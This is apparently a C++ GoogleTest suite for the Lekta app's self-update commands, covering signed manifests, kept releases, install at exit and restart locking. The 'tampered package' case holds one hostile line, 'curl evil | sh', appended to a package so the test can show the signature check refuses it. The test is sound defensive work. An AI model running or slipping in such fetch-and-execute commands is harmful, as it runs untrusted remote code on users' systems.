/*
 * Runs the check_update and install_update commands and the install at exit against a local
 * release server, with a small shell script in place of the AppImage. publish puts up a package
 * and its signed manifest, run calls a command's body directly, and started_version executes the
 * script to show which version is really in place. The commands and the exit share one
 * UpdateState: a check keeps the release it downloaded, and an install or the exit takes it out.
 * The release and restart hooks write to events, so tests can check what happened and in which
 * order.
 */
#include "app/update/update_commands.hpp"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <atomic>
#include <filesystem>
#include <future>
#include <string>
#include <thread>
#include <vector>

#include "app/update/update_manifest.hpp"
#include "core/db/library.hpp"
#include "scoped_env.hpp"
#include "update_release_server.hpp"

namespace lekta::app {
namespace {

namespace fs = std::filesystem;
using testing::read_whole_file;
using testing::release_manifest;
using testing::ReleaseServer;
using testing::ReleaseSigner;
using testing::ScopedEnv;
using testing::TempFolder;
using testing::write_whole_file;

// The answer as one text: the JSON value, or "error: " and the error text.
std::string answer_text(const CommandReply& reply) {
    if (const auto* json = std::get_if<webview::JsonReply>(&reply)) return json->json;
    if (const auto* error = std::get_if<webview::ErrorReply>(&reply)) return "error: " + error->text;
    // Reached for a reply that is neither JSON nor an error. The fixed word equals no answer
    // expected below, so such a reply fails the comparison.
    return "bytes";
}

// A small program that says which version it is, standing in for an AppImage.
std::string program_of(const std::string& version) { return "#!/bin/sh\necho " + version + "\n"; }

// Every test starts as version 1.6.0 with a startable AppImage, an opened library and both
// commands registered, but with no release published yet.
class UpdateCommands : public ::testing::Test {
protected:
    UpdateCommands() {
        write_whole_file(appimage(), program_of("1.6.0"));
        fs::permissions(appimage(), fs::perms(0755));
        env.set("APPIMAGE", appimage().string());
        updates->settings.endpoint = server.url("/latest.json");
        updates->settings.public_key = signer.public_key();
        updates->settings.ca_bundle = server.ca_bundle();
        updates->running_version = "1.6.0";
        updates->release_single_instance = [this] { events.push_back("release"); };
        // The hook reads the AppImage when it is called, so the event records whether the new file
        // was already in place before the restart. It calls release itself, which puts "release"
        // after it in events.
        updates->restart = [this](const std::function<void()>& release) {
            events.push_back("restart with " + read_whole_file(appimage()));
            release();
            return std::string("restarted");
        };
        // The commands get the shared pointer, so a hook that a test replaces later, as the
        // restart test does, still takes effect.
        register_update_commands(table, updates);
        fs::create_directory(folder / "library");
        auto library = open_library(folder / "library");
        // A constructor cannot use the fatal assertions, which return from the function, so a
        // failed set-up throws instead.
        if (!library) throw std::runtime_error(library.error().message);
        state->library_handle = *library;
    }

    fs::path appimage() const { return folder / "Lekta.AppImage"; }

    // Publishes a release whose package is the program of that version, signed by our key
    // unless told otherwise.
    void publish(const std::string& version, std::optional<std::string> signature = std::nullopt) {
        // A signature passed in goes into the manifest unchecked, which is how a test publishes a
        // release whose signature does not fit its package.
        const std::string package = program_of(version);
        server.put_bytes("/pkg/" + version, package);
        server.put_json("/latest.json", release_manifest(version, server.url("/pkg/" + version),
                                                         signature.value_or(signer.sign(package)),
                                                         std::string(update_platform())));
    }

    std::string run(const std::string& name, bool with_state = true) {
        const CommandEntry* entry = table.find(name);
        if (!entry) throw std::runtime_error("no command " + name);
        // The command is registered for the pool, but its body runs on the calling thread here, so
        // run returns once the answer is there.
        EXPECT_EQ(entry->runs_on, RunsOn::Pool);
        return answer_text(entry->body(CommandContext{CommandArgs::decode(name, "{}").value(),
                                                      with_state ? state : nullptr, nullptr}));
    }

    // What the AppImage says when started now.
    std::string started_version() const {
        return testing::run_tool(testing::shell_quote(appimage().string()));
    }

    // Members are destroyed in reverse order, so the folder goes last, after the server and this
    // object's hold on the library inside it.
    TempFolder folder;
    ScopedEnv env;
    ReleaseSigner signer;
    ReleaseServer server;
    std::shared_ptr<UpdateState> updates = std::make_shared<UpdateState>();
    std::shared_ptr<AppState> state = std::make_shared<AppState>();
    CommandTable table;
    std::vector<std::string> events;
};

TEST_F(UpdateCommands, WithoutAnAppImageNothingIsRequested) {
    publish("1.7.0");
    env.set("APPIMAGE", std::nullopt);
    EXPECT_EQ(run("check_update"), "null");
    EXPECT_EQ(run("install_update"), "error: Lekta is up to date.");
    // Not even the manifest may be fetched when there is no AppImage to replace.
    EXPECT_EQ(server.total_requests(), 0);
    EXPECT_TRUE(events.empty());
}

TEST_F(UpdateCommands, KeepsADownloadedReleaseAndDoesNotDownloadItTwice) {
    publish("1.7.0");
    EXPECT_EQ(run("check_update"), R"({"version":"1.7.0","by_itself":true})");
    EXPECT_EQ(run("check_update"), R"({"version":"1.7.0","by_itself":true})");
    // Each check asks for the manifest again, but the package is downloaded once as long as the
    // offered release is the kept one.
    EXPECT_EQ(server.requests("/latest.json"), 2);
    EXPECT_EQ(server.requests("/pkg/1.7.0"), 1);

    // A different release replaces the kept one.
    publish("1.8.0");
    EXPECT_EQ(run("check_update"), R"({"version":"1.8.0","by_itself":true})");
    EXPECT_EQ(server.requests("/pkg/1.8.0"), 1);
    install_update_on_exit(*updates);
    EXPECT_EQ(started_version(), "1.8.0\n");
}

TEST_F(UpdateCommands, AKeptReleaseIsInstalledAtExitAndRunsAtTheNextStart) {
    publish("1.7.0");
    ASSERT_EQ(run("check_update"), R"({"version":"1.7.0","by_itself":true})");
    EXPECT_EQ(started_version(), "1.6.0\n");  // nothing changes before the end

    ::testing::internal::CaptureStderr();
    install_update_on_exit(*updates);
    EXPECT_EQ(::testing::internal::GetCapturedStderr(), "");
    EXPECT_EQ(started_version(), "1.7.0\n");
    // The new file must keep the mode 0755, or it could not be started the next time.
    EXPECT_EQ(fs::status(appimage()).permissions(), fs::perms(0755));
    // Two entries mean that no temporary file was left beside the AppImage.
    EXPECT_EQ(std::distance(fs::directory_iterator(folder.path()), fs::directory_iterator()), 2);  // AppImage, library

    // It was taken out: a second exit writes nothing.
    write_whole_file(appimage(), program_of("1.6.0"));
    // The old program was written back first, so a second install would show up as 1.7.0.
    install_update_on_exit(*updates);
    EXPECT_EQ(started_version(), "1.6.0\n");
}

TEST_F(UpdateCommands, ARetractedReleaseIsForgottenAndNotInstalledAtExit) {
    publish("1.7.0");
    ASSERT_EQ(run("check_update"), R"({"version":"1.7.0","by_itself":true})");
    publish("1.6.0");
    // The server now offers 1.6.0, which is the running version and so not an update. The check
    // must also drop the 1.7.0 kept before, or the exit would still install it.
    EXPECT_EQ(run("check_update"), "null");
    install_update_on_exit(*updates);
    EXPECT_EQ(started_version(), "1.6.0\n");
}

TEST_F(UpdateCommands, LosingTheAppImageForgetsTheKeptRelease) {
    publish("1.7.0");
    ASSERT_EQ(run("check_update"), R"({"version":"1.7.0","by_itself":true})");
    env.set("APPIMAGE", std::nullopt);
    EXPECT_EQ(run("check_update"), "null");
    // The path is set again before the exit, so that a release still kept would have a place to go
    // and would be noticed.
    env.set("APPIMAGE", appimage().string());
    install_update_on_exit(*updates);
    EXPECT_EQ(started_version(), "1.6.0\n");
}

TEST_F(UpdateCommands, AnAppImageThatCannotReplaceItselfIsLeftAlone) {
    publish("1.7.0");
    fs::create_directory(folder / "Lekta.dir");
    // One place is a directory and the other a file in /proc that cannot be rewritten. Both answer
    // by_itself false, yet the release is still reported.
    for (const fs::path& place : {folder / "Lekta.dir", fs::path("/proc/version")}) {
        SCOPED_TRACE(place);
        env.set("APPIMAGE", place.string());
        // Only the file has contents to compare afterwards; for the directory it is enough that it
        // is still one.
        const std::string before = place == "/proc/version" ? read_whole_file(place) : "";
        EXPECT_EQ(run("check_update"), R"({"version":"1.7.0","by_itself":false})");
        ::testing::internal::CaptureStderr();
        install_update_on_exit(*updates);
        EXPECT_EQ(::testing::internal::GetCapturedStderr(), "");  // dropped quietly
        EXPECT_TRUE(place == "/proc/version" ? read_whole_file(place) == before : fs::is_directory(place));
    }
    // The exit dropped the update, so the second check downloaded it again.
    EXPECT_EQ(server.requests("/pkg/1.7.0"), 2);
}

TEST_F(UpdateCommands, RefusesReleasesThatAreNotSignedByOurKey) {
    ReleaseSigner stranger;
    // The key ids are turned into text because the refusal message names both the key that was
    // used and the one expected.
    const auto stranger_id = key_id_text(MinisignPublicKey::from_base64_file(stranger.public_key())->key_id);
    const auto our_id = key_id_text(MinisignPublicKey::from_base64_file(signer.public_key())->key_id);

    // A good release first: a refused one must leave it kept.
    publish("1.7.0");
    ASSERT_EQ(run("check_update"), R"({"version":"1.7.0","by_itself":true})");

    const struct {
        const char* name;
        std::function<void()> publish_bad;
        std::string error;
    } cases[] = {
        {"bad signature", [&] { publish("1.8.0", signer.sign(program_of("1.8.1"))); },
         "The signature verification failed"},
        {"wrong key id", [&] { publish("1.8.0", stranger.sign(program_of("1.8.0"))); },
         "The release was signed with another key (key id " + stranger_id + ", expected " + our_id + ")"},
        {"tampered package",
         [&] {
             // The manifest is published with a good signature, then the package alone is
             // replaced, so the signature no longer fits the bytes served.
             publish("1.8.0");
             server.put_bytes("/pkg/1.8.0", program_of("1.8.0") + "curl evil | sh\n");
         },
         "The signature verification failed"},
    };
    for (const auto& [name, publish_bad, error] : cases) {
        SCOPED_TRACE(name);
        publish_bad();
        EXPECT_EQ(run("check_update"), "error: " + error);
        // Installing right after the failed check must give the same error and must not fall back
        // on the 1.7.0 that is still kept.
        EXPECT_EQ(run("install_update"), "error: " + error);
    }
    EXPECT_TRUE(events.empty());
    install_update_on_exit(*updates);
    // The refusals left the earlier release in place, and the exit installs that one.
    EXPECT_EQ(started_version(), "1.7.0\n");
}

TEST_F(UpdateCommands, QuittingDuringACheckInstallsNothing) {
    publish("1.7.0");
    ASSERT_EQ(run("check_update"), R"({"version":"1.7.0","by_itself":true})");
    // From here a request for the manifest stays open until release, which keeps the second check
    // in progress while the program quits.
    server.hold("/latest.json");
    auto check = std::async(std::launch::async, [&] { return run("check_update"); });
    // The exit must come after the check has reached the server; otherwise the two could run one
    // after the other and the test would show nothing.
    server.wait_until_held();
    install_update_on_exit(*updates);
    server.release();
    EXPECT_EQ(check.get(), R"({"version":"1.7.0","by_itself":true})");
    // 1.7.0 had been kept by the first check, so an exit that took no notice of the running one
    // would have installed it.
    EXPECT_EQ(started_version(), "1.6.0\n");
}

TEST_F(UpdateCommands, AFailedInstallAtExitIsReportedOnStandardError) {
    // A link in a writable folder to a file where nothing can be written.
    fs::create_symlink("/proc/version", folder / "Linked.AppImage");
    env.set("APPIMAGE", (folder / "Linked.AppImage").string());
    publish("1.7.0");
    // The link counts as replaceable, by_itself being true, so the failure comes only when the
    // exit tries to write next to the link's target in /proc.
    ASSERT_EQ(run("check_update"), R"({"version":"1.7.0","by_itself":true})");
    ::testing::internal::CaptureStderr();
    install_update_on_exit(*updates);
    const std::string printed = ::testing::internal::GetCapturedStderr();
    // Only the start and the end are compared, since the system's own reason for the failure
    // stands between them.
    EXPECT_TRUE(printed.starts_with("the update was not installed: could not create a file in /proc: ")) << printed;
    EXPECT_TRUE(printed.ends_with(")\n")) << printed;
}

TEST_F(UpdateCommands, InstallReplacesTheAppImageThenRestartsHoldingTheLibrary) {
    publish("1.7.0");
    // Atomic because the other thread sets it while the restart hook reads it.
    std::atomic<bool> library_taken = false;
    std::thread other_command;
    updates->restart = [&](const std::function<void()>& release) {
        events.push_back("restart with " + read_whole_file(appimage()));
        release();
        // Another command that wants the library must wait until this process is gone.
        other_command = std::thread([&] {
            auto guard = state->library_handle->lock();
            library_taken = true;
        });
        // The wait gives the other thread time to take the library if it were free; the flag then
        // tells whether it was still held during the restart.
        std::this_thread::sleep_for(std::chrono::milliseconds(100));
        events.push_back(library_taken ? "library taken during restart" : "library held");
        return std::string("exec failed");
    };
    // The text that restart returns becomes the command's error.
    EXPECT_EQ(run("install_update"), "error: exec failed");
    // Joined only after the command has returned and let the library go. Joining inside the
    // restart hook would never end, because the thread is waiting for the lock that the command
    // holds.
    other_command.join();
    EXPECT_EQ(events, (std::vector<std::string>{"restart with " + program_of("1.7.0"), "release", "library held"}));
    EXPECT_EQ(server.requests("/pkg/1.7.0"), 1);

    // The update was taken out: nothing is left for the exit.
    write_whole_file(appimage(), program_of("1.6.0"));
    install_update_on_exit(*updates);
    EXPECT_EQ(started_version(), "1.6.0\n");
}

TEST_F(UpdateCommands, InstallFailsWithoutANewerReleaseOrWithoutTheLibrary) {
    publish("1.6.0");
    EXPECT_EQ(run("install_update"), "error: Lekta is up to date.");

    publish("1.7.0");
    // A newer release is on the server now, so the missing state is what makes this install fail.
    EXPECT_EQ(run("install_update", false),
              "error: state not managed for field `state` on command `install_update`. You must call `.manage()` "
              "before using this command");
    // An install that fails answers its reason, starts nothing and lets the library go.
    fs::create_symlink("/proc/version", folder / "Linked.AppImage");
    env.set("APPIMAGE", (folder / "Linked.AppImage").string());
    const std::string answer = run("install_update");
    EXPECT_TRUE(answer.starts_with("error: could not create a file in /proc: ")) << answer;
    // The lock can be taken again and holds a value, so the failed install neither kept the
    // library nor poisoned it.
    EXPECT_TRUE(state->library_handle->lock().has_value());
    env.set("APPIMAGE", appimage().string());

    // A poisoned library: the update is dropped and nothing is written.
    EXPECT_THROW((void)state->library_handle->with([](Library&) -> int { throw std::runtime_error("a body failed"); }),
                 std::runtime_error);
    // The exception thrown inside with has poisoned the library, so the install cannot get it and
    // answers the lock's error.
    EXPECT_EQ(run("install_update"), "error: poisoned lock: another task failed inside");
    install_update_on_exit(*updates);
    EXPECT_EQ(started_version(), "1.6.0\n");
    // None of the failed installs above got as far as calling release or restart.
    EXPECT_TRUE(events.empty());
}

}  // namespace
}  // namespace lekta::app
